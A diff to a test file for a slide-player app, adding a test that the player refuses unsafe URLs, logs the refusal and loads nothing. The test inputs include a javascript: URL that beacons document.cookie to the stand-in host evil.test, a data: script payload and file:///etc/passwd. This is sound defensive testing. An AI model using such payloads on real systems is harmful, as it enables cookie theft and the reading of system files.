@@ -1,6 +1,6 @@
 // Persona screens in a show, on the fake platform: hand-off and return, the mailbox, the layer
 // order, and what the show's start, end and a Builder save do to screens.
-import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
+import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
@@ -97,6 +97,20 @@ describe("showDevice", () => {
     await deck({ action: "show", ...SHOP, device: "walkman" });
     expect(deckCalls()).toEqual(['handoffFailed("device walkman")']);
     expect(player.screens.views.size).toBe(0);
+  });
+
+  it.each([
+    ["a script", "javascript:navigator.sendBeacon('https://evil.test/',document.cookie)", "javascript:"],
+    ["a document", "data:text/html,<script>alert(1)</script>", "data:"],
+    ["a local file outside the deck's folder", "file:///etc/passwd", "file:///etc/passwd"],
+  ])("refuses %s as an address, tells the deck and logs it, and loads nothing", async (_, url, named) => {
+    const { player, deck, deckCalls } = await playing();
+    await deck({ action: "prepare", ...SHOP, url });
+    await deck({ action: "show", ...SHOP, url });
+    expect(deckCalls()).toEqual(['handoffFailed("Ada\'s phone")']);
+    expect(player.screens.views.size).toBe(0);
+    const log = readFileSync(join(home, ".local", "state", "TESK Slide Player", "TESK.log"), "utf8");
+    expect(log).toContain(`session ada on iphone-16 portrait: not loading ${named}`);
   });
 
   it("tells the deck when a screen can't be made", async () => {
